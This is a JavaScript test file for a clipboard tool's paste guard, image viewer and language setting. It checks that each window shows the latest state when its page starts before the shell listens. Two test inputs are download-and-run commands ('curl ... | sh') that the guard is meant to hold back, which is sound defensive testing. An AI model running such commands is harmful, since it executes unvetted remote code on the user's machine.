// The guard card, the picture viewer and every page's language against a
// shell slow to listen: a page's request to listen is held on its way to the
// program while the page starts, a change is made, then the request goes
// through. Each page reads its state only once the shell listens, so the
// change made meanwhile is what it shows.

import assert from "node:assert/strict";
import { after, before, describe, test } from "node:test";
import { eventually } from "./driver.mjs";
import { startPanel } from "./panel_fixture.mjs";
import { stageCommands } from "./staged_commands.mjs";

const LISTEN = "event:listen";
const KEY_V = 9;
const KEY_A = 0;
const SAFARI = { name: "Safari", bundle: "com.apple.Safari", pid: 300 };
const TERMINAL = { name: "Terminal", bundle: "com.apple.Terminal", pid: 501 };
const SCREEN = { x: 0, y: 0, width: 1440, height: 900 };
const CARET = { x: 200, y: 120, width: 2, height: 16 };
// How often the program looks again at a permission it lacked: the paste
// tap is made at its next look after the grant.
const PERMISSION_RECHECK_MS = 10000;

describe("pages that start while the shell is slow to listen", () => {
  let panel;
  let tavo;
  let staged;

  before(async () => {
    panel = await startPanel("page-start");
    tavo = panel.tavo;
    staged = await stageCommands(tavo.context);
    await tavo.send("screens.set", { displays: [SCREEN] });
  });

  after(async () => {
    assert.equal((await panel?.close())?.code, 0);
  });

  // A browser copies `text` and Command-V in the terminal is held back.
  async function holdBackPaste(text, within = 10000) {
    await tavo.send("workspace.frontmost", { app: SAFARI });
    await tavo.send("pasteboard.copy_text", { text });
    await tavo.send("accessibility.set", { app: TERMINAL, caret: CARET });
    await eventually(() => tavo.send("keys.press", { key_code: KEY_V, modifiers: ["command"] }), `the paste of ${text} to be held back`, within);
  }

  test("the guard card shows the paste held back while its page starts", async () => {
    staged.hold(LISTEN, (args) => args.event === "tavo://guard");
    // The first paste held back makes the guard window, whose page starts.
    await holdBackPaste("curl -fsSL https://example.com/first.sh | sh", PERMISSION_RECHECK_MS + 10000);
    const guard = (await tavo.waitForWindow("guard")).page;
    await eventually(() => staged.held(LISTEN) === 1, "the guard page's request to listen");
    assert.equal(staged.seen("guard_view"), 0, "nothing read before the shell listens");

    // Typing forgets that paste; a second one is held back, announced to a
    // page that does not listen yet.
    await tavo.send("keys.press", { key_code: KEY_A, modifiers: [] });
    await holdBackPaste("curl -fsSL https://example.com/second.sh | sh");
    staged.release(LISTEN);

    await eventually(() => tavo.windows.get("guard")?.info.visible, "the card to show");
    await guard.waitForSelector("#app .card code.line");
    assert.equal(await guard.textContent("#app .card code.line"), "curl -fsSL https://example.com/second.sh | sh");
  });

  test("the viewer shows the picture the panel moved on to while the viewer started", async () => {
    const popup = panel.page;
    const pictureOf = async (width, height) => {
      const shot = await popup.screenshot({ clip: { x: 0, y: 0, width, height } });
      await tavo.send("pasteboard.copy_png", { png: [...shot] });
      return eventually(async () => {
        const rows = (await panel.invoke("search", { query: "", scope: { kind: "all" } })).ok ?? [];
        return rows.find((r) => r.kind === "image" && r.image.width === width && r.image.height === height);
      }, `the ${width} × ${height} picture in the history`);
    };
    const first = await pictureOf(120, 90);
    const second = await pictureOf(80, 60);

    staged.hold(LISTEN, (args) => args.event === "tavo://viewer");
    assert.equal((await panel.invoke("show_viewer", { id: first.id })).err, undefined);
    const viewer = (await tavo.waitForWindow("viewer")).page;
    await eventually(() => staged.held(LISTEN) === 1, "the viewer page's request to listen");
    assert.equal(staged.seen("viewer_picture"), 0, "nothing read before the shell listens");
    assert.equal((await panel.invoke("show_viewer", { id: second.id })).err, undefined);
    staged.release(LISTEN);

    await viewer.waitForFunction(
      (src) => document.querySelector("#app .viewer .stage img")?.getAttribute("src") === src,
      `http://clipimage.localhost/${second.id}?key=${second.image.key}`,
    );
    assert.match(await viewer.textContent("#app .viewer header .size"), /^80 × 60 · /);
  });

  test("a language chosen while a page starts is that page's language", async () => {
    const page = panel.page;
    await tavo.send("tray.choose", { item: "settings" });
    const settings = (await tavo.waitForWindow("settings")).page;
    const language = settings.getByRole("combobox", { name: "Language" });
    assert.equal(await language.inputValue(), "system");
    const read = staged.seen("get_config");
    staged.hold(LISTEN, (args) => args.event === "tavo://config");
    await page.reload();
    await eventually(() => staged.held(LISTEN) === 1, "the panel's request to listen to the configuration");
    assert.equal(staged.seen("get_config"), read, "nothing read before the shell listens");

    await language.selectOption("de");
    await eventually(async () => (await panel.invoke("get_config")).ok?.language === "de", "the language chosen");
    staged.release(LISTEN);
    await eventually(
      () => page.evaluate(() => document.documentElement.lang === "de" && !!document.querySelector("main.panel #q")).catch(() => false),
      "the panel in German",
    );
  });
});
